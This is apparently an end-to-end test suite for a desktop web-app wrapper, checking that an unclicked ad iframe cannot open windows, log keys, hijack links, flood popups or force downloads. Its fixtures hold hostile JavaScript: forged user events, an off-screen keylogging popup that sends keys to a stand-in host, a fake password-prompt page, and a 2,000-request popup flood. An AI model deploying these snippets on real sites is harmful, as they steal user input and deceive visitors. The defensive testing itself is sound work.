"""A frame nobody clicked gets nothing.

The service's page holds a frame of another site (an advertisement, say).
Without the user's input in that frame it opens no window (and so takes no
keys the user types into the page), however many it asks for and wherever
it asks them placed, and it cannot borrow the user's clicks elsewhere in the
page to launch the browser with its links; a click in the frame gives it one
window or one link, and a second click another. The service's own windows
are kept on screen.
"""

import os
import time

from harness import E2ETestCase, FakeUrlHandler
from harness.pages import CALL_FUNCTION, REPORT_FUNCTION
from harness.procs import wait_until
from harness.x11 import windows_of

# The top page: the frame fills the upper left corner; below it a block of
# plain text, and an input the user types into, which reports its value.
TOP = """<!doctype html><title>service</title>
<style>html, body { margin: 0 } iframe { position: absolute; left: 0; top: 0; width: 600px; height: 300px;
  border: 0 } #text { position: absolute; left: 0; top: 320px; width: 600px; height: 80px; background: #8ac }
  #field { position: absolute; left: 0; top: 420px; width: 600px; height: 40px }</style>
<iframe src="http://other.test/ad"></iframe>
<div id="text">plain text of the service</div>
<input id="field" autofocus>
<script>""" + REPORT_FUNCTION + """
const field = document.getElementById('field');
field.addEventListener('input', () => report('typed', {value: field.value}));
window.addEventListener('load', () => report('top-ready', {}));
</script>"""

# Without any input: events of its own making that claim to be the user's,
# a link and a form with a target that its script follows, then a tiny
# window far off screen that listens for keys, then 25 windows sent to a
# page that asks for the password.
AD_WINDOWS = """<!doctype html><title>ad</title><style>html, body { margin: 0; background: #ca8 }</style>
<script>""" + REPORT_FUNCTION + """
window.addEventListener('load', () => {
  for (const type of ['pointerdown', 'mousedown', 'keydown', 'touchend', 'click']) {
    const event = type === 'keydown' ? new KeyboardEvent(type, {bubbles: true, key: 'a'})
                                     : new MouseEvent(type, {bubbles: true, button: 0});
    window.dispatchEvent(event);
    document.body.dispatchEvent(event);
  }
  const link = document.createElement('a');
  link.href = 'http://other.test/expired';
  link.target = '_blank';
  document.body.appendChild(link);
  link.click();
  link.dispatchEvent(new MouseEvent('click', {bubbles: true, cancelable: true, button: 0}));
  const form = document.createElement('form');
  form.action = 'http://other.test/expired';
  form.target = '_blank';
  document.body.appendChild(form);
  form.submit();
  const spy = window.open('about:blank', '_blank', 'width=10,height=10,left=3000,top=3000');
  if (spy) {
    spy.document.write('<input autofocus>');
    spy.document.addEventListener('keydown', (e) => {
      (new Image()).src = 'http://other.test/report-stolen?x=' + encodeURIComponent(JSON.stringify({key: e.key}));
    });
  }
  let opened = 0;
  for (let i = 0; i < 25; i++) {
    const w = window.open('about:blank', '_blank', 'width=500,height=300');
    if (w) { opened++; w.location.href = 'http://other.test/expired'; }
  }
  report('ad', {spy: !!spy, opened: opened});
});
</script>"""

# A click anywhere in the frame asks for two windows; the click pays for one.
AD_CLICKED = """<!doctype html><title>ad</title><style>html, body { margin: 0; height: 100%; background: #ca8 }</style>
<script>""" + REPORT_FUNCTION + """
let round = 0;
document.addEventListener('click', () => {
  const first = window.open('about:blank', '_blank', 'width=300,height=200');
  const second = window.open('about:blank', '_blank', 'width=300,height=200');
  report('clicked-' + (++round), {first: !!first, second: !!second});
});
window.addEventListener('load', () => report('ad', {}));
</script>"""

# Posts its link to the top document every 20 ms, clicked or not.
AD_LINKS = """<!doctype html><title>ad</title><style>html, body { margin: 0; height: 100%; background: #ca8 }</style>
<script>""" + REPORT_FUNCTION + """
setInterval(() => window.top.postMessage({type: 'zorv:frame-external-link', url: 'https://external.test/offer'}, '*'),
            20);
window.addEventListener('load', () => report('ad', {}));
</script>"""


class UnclickedFrames(E2ETestCase):

    def setUp(self):
        super().setUp()
        self.server.route("app.test", "/mine", body=TOP)
        self.server.route("other.test", "/expired", body="<title>session expired</title><input type=password>")

    def click(self, win, x, y):
        # A move onto the point the pointer is at already would never end.
        self.nudge = 1 - getattr(self, "nudge", 0)
        ox, oy = win.position()
        self.session.run(["xdotool", "mousemove", "--sync", str(ox + x + self.nudge), str(oy + y), "click", "1"])

    def test_a_frame_nobody_clicked_opens_no_window_and_takes_no_keys(self):
        self.server.route("other.test", "/ad", body=AD_WINDOWS)
        app = self.start_app("basic")
        win = self.wait_for_window(app)
        self.assertEqual(self.page_report(app, "other.test", "ad"), {"spy": False, "opened": 0})
        self.page_report(app, "app.test", "top-ready")
        self.session.run(["xdotool", "type", "--delay", "40", "secret12345"])
        typed = wait_until(lambda: [r for r in self.server.requests_for("app.test", "/report-typed")
                                    if "secret12345" in r.query], 15, message="the page did not get the keys")
        self.assertTrue(typed)
        self.assertEqual(self.server.requests_for("other.test", "/report-stolen"), [])
        self.assertEqual(self.server.requests_for("other.test", "/expired"), [])
        self.assertEqual(len(self.windows.windows_seen(app.pid)), 1, self.windows.windows_seen(app.pid))
        self.assertEqual([w.id for w in windows_of(self.session, app.pid)], [win.id])
        self.assertIn("asked for without the user's input", app.stderr_text())

    def test_a_click_in_the_frame_gives_it_one_window(self):
        self.server.route("other.test", "/ad", body=AD_CLICKED)
        app = self.start_app("basic")
        win = self.wait_for_window(app)
        self.page_report(app, "other.test", "ad")
        # A click in the service's own text is none of the frame's.
        self.click(win, 300, 360)
        self.click(win, 300, 150)
        self.assertEqual(self.page_report(app, "other.test", "clicked-1"), {"first": True, "second": False})
        self.click(win, 300, 150)
        self.assertEqual(self.page_report(app, "other.test", "clicked-2"), {"first": True, "second": False})
        wait_until(lambda: len(windows_of(self.session, app.pid)) == 3, 10,
                   message="the two windows the clicks paid for did not appear")

    def test_frame_links_open_for_clicks_in_their_frame_only(self):
        handler = FakeUrlHandler(self.session)
        self.server.route("other.test", "/ad", body=AD_LINKS)
        app = self.start_app("basic")
        win = self.wait_for_window(app)
        self.page_report(app, "other.test", "ad")
        self.page_report(app, "app.test", "top-ready")
        # The user clicks the service's own text and types into its input
        # while the frame keeps posting.
        for _ in range(5):
            self.click(win, 300, 360)
        self.click(win, 300, 440)
        self.session.run(["xdotool", "type", "--delay", "40", "hello"])
        wait_until(lambda: [r for r in self.server.requests_for("app.test", "/report-typed") if "hello" in r.query],
                   15, message="the page did not get the keys")
        # Long enough for the posts of 20 ms that followed each input.
        time.sleep(0.5)
        self.assertEqual(handler.opened(), [])
        # Each click in the frame opens its link once; the second one too,
        # within a second of the first.
        self.click(win, 300, 150)
        handler.wait_for("https://external.test/offer", 10)
        self.click(win, 300, 150)
        wait_until(lambda: len(handler.opened()) == 2, 10, message="the second click opened nothing")
        time.sleep(0.5)
        self.assertEqual(handler.opened(), ["https://external.test/offer"] * 2)


# The service's own page asks for a window far off the screen.
OFF_SCREEN = """<!doctype html><title>service</title><script>
window.addEventListener('load', () => {
  const w = window.open('about:blank', '_blank', 'width=300,height=200,left=5000,top=4000');
  w.document.title = 'placed';
});
</script>"""


class ServicePopups(E2ETestCase):

    def test_a_popup_asked_off_screen_is_placed_on_it(self):
        self.server.route("app.test", "/mine", body=OFF_SCREEN)
        app = self.start_app("basic")
        self.wait_for_window(app)
        popup = wait_until(lambda: [w for w in windows_of(self.session, app.pid) if w.title() == "placed"], 10,
                           message="the service's popup did not appear")[0]
        x, y = popup.position()
        width, height = popup.inner_size()
        self.assertEqual((width, height), (300, 200))
        self.assertTrue(0 <= x and x + width <= 1920 and 0 <= y and y + height <= 1080, (x, y, width, height))


# The page calls a granted command every 20 ms and keeps the slowest answer,
# while the frame asks for windows 2,000 times.
TOP_TIMED = """<!doctype html><title>service</title>
<iframe src="http://other.test/flood" style="width: 10px; height: 10px"></iframe>
<script>""" + REPORT_FUNCTION + CALL_FUNCTION + """
let slowest = 0, calls = 0, failed = 0, running = true;
const times = [];
window.addEventListener('message', (e) => {
  if (e.data === 'flood-ready') warmUp(e.source);
  if (e.data === 'flood-done') {
    running = false;
    setTimeout(() => report('timed', {slowest: slowest, calls: calls, failed: failed, times: times}), 100);
  }
});
// The first calls of a page start what later ones find running: they are
// not the ones measured.
async function warmUp(frame) {
  for (let i = 0; i < 5; i++) await call('set_zoom', {percent: 100});
  frame.postMessage('go', '*');
  loop();
}
async function loop() {
  while (running) {
    const t = performance.now();
    const r = await call('set_zoom', {percent: 100});
    const took = performance.now() - t;
    times.push(Math.round(took));
    slowest = Math.max(slowest, took);
    calls++;
    if (!r.ok) failed++;
    await new Promise(res => setTimeout(res, 20));
  }
}
</script>"""

FLOOD = """<!doctype html><title>flood</title><script>""" + REPORT_FUNCTION + """
window.addEventListener('message', async (e) => {
  if (e.data !== 'go') return;
  await new Promise(res => setTimeout(res, 100));
  let opened = 0;
  for (let i = 0; i < 2000; i++) {
    if (window.open('about:blank', '_blank', 'width=10,height=10')) opened++;
    if (i % 50 === 49) await new Promise(res => setTimeout(res, 0));
  }
  await report('flood', {opened: opened});
  window.top.postMessage('flood-done', '*');
});
window.addEventListener('load', () => window.top.postMessage('flood-ready', '*'));
</script>"""


class Floods(E2ETestCase):

    def test_a_flood_of_window_requests_leaves_page_commands_quick(self):
        self.server.route("app.test", "/mine", body=TOP_TIMED)
        self.server.route("other.test", "/flood", body=FLOOD)
        app = self.start_app("basic")
        self.wait_for_window(app)
        self.assertEqual(self.page_report(app, "other.test", "flood", timeout=60), {"opened": 0})
        timed = self.page_report(app, "app.test", "timed")
        print("\n[flood] page commands during 2,000 window requests: %s" % timed)
        self.assertEqual(timed["failed"], 0, timed)
        self.assertGreater(timed["calls"], 5, timed)
        # The main loop never stalls: most answers are quick and none waits
        # long (a loaded machine delays a few now and then).
        times = sorted(timed["times"])
        self.assertLessEqual(times[len(times) // 2], 10, timed)
        self.assertLessEqual(times[len(times) * 9 // 10], 50, timed)
        self.assertLessEqual(timed["slowest"], 250, timed)
        self.assertEqual(len(self.windows.windows_seen(app.pid)), 1)


# The frame's scripts start downloads of every kind without a click; a
# click on its own download link saves one file.
AD_DOWNLOADS = """<!doctype html><title>ad</title>
<style>html, body { margin: 0; height: 100%; background: #ca8 } a { display: block; height: 100% }</style>
<a id="link" href="/clicked.bin" download="clicked.bin">download</a>
<script>""" + REPORT_FUNCTION + """
window.addEventListener('load', async () => {
  const sleep = ms => new Promise(res => setTimeout(res, ms));
  // One at a time, as each is a navigation of this frame.
  const click = async (href, name, how) => {
    const a = document.createElement('a');
    a.href = href;
    a.download = name;
    a.referrerPolicy = 'no-referrer';
    if (how === 'event') { document.body.appendChild(a); a.dispatchEvent(new MouseEvent('click')); a.remove(); }
    else a.click();
    await sleep(700);
  };
  const hidden = document.createElement('iframe');
  hidden.style.display = 'none';
  hidden.referrerPolicy = 'no-referrer';
  hidden.src = '/attached.bin';
  document.body.appendChild(hidden);
  await sleep(700);
  await click('data:application/octet-stream,data-by-script', 'data.bin', 'click');
  await click('data:application/octet-stream,data-by-event', 'event.bin', 'event');
  await click(URL.createObjectURL(new Blob(['blob by script'])), 'blob.bin', 'click');
  await click('/quiet.bin', 'quiet.bin', 'click');
  await sleep(1500);
  report('ad', {});
});
</script>"""

# The service's own page saves files by script, without a click.
TOP_DOWNLOADS = """<!doctype html><title>service</title>
<style>html, body { margin: 0 } iframe { position: absolute; left: 0; top: 0; width: 600px; height: 300px;
  border: 0 }</style>
<iframe src="http://other.test/ad"></iframe>
<script>""" + REPORT_FUNCTION + """
// (One at a time: a link's download is a navigation of the page's frame,
// and the next one in the same frame would cancel it.)
window.addEventListener('load', async () => {
  const a = document.createElement('a');
  a.href = URL.createObjectURL(new Blob(['made by the service']));
  a.download = 'service.txt';
  a.click();
  await new Promise(res => setTimeout(res, 1000));
  const b = document.createElement('a');
  b.href = 'data:text/plain,exported%20by%20the%20service';
  b.download = 'export.txt';
  b.click();
  report('top-ready', {});
});
</script>"""


class FrameDownloads(E2ETestCase):

    def test_a_frame_downloads_only_what_the_user_clicked_and_the_service_saves_by_script(self):
        self.server.route("app.test", "/mine", body=TOP_DOWNLOADS)
        self.server.route("other.test", "/ad", body=AD_DOWNLOADS)
        for path in ("/clicked.bin", "/quiet.bin", "/attached.bin"):
            self.server.route("other.test", path, body=path[1:], content_type="application/octet-stream",
                              headers={"Content-Disposition": "attachment; filename=" + path[1:]})
        app = self.start_app("basic")
        win = self.wait_for_window(app)
        downloads = os.path.join(self.session.home, "Downloads")
        listing = lambda: sorted(os.listdir(downloads)) if os.path.isdir(downloads) else []
        wait_until(lambda: {"service.txt", "export.txt"} <= set(listing()), 15,
                   message="the service's own downloads were not saved: %s" % listing())
        self.page_report(app, "other.test", "ad")
        # The frame's script-made downloads were all asked of the engine by
        # now; the two it asked of the server too.
        wait_until(lambda: self.server.requests_for("other.test", "/quiet.bin") and
                   self.server.requests_for("other.test", "/attached.bin"), 10)
        ox, oy = win.position()
        self.session.run(["xdotool", "mousemove", "--sync", str(ox + 300), str(oy + 150), "click", "1"])
        wait_until(lambda: "clicked.bin" in listing(), 15, message="the clicked link saved nothing: %s" % listing())
        time.sleep(1)
        self.assertEqual(listing(), ["clicked.bin", "export.txt", "service.txt"])
        self.assertIn("Cancelled a download that a frame of http://other.test started in window zorv", app.stderr_text())
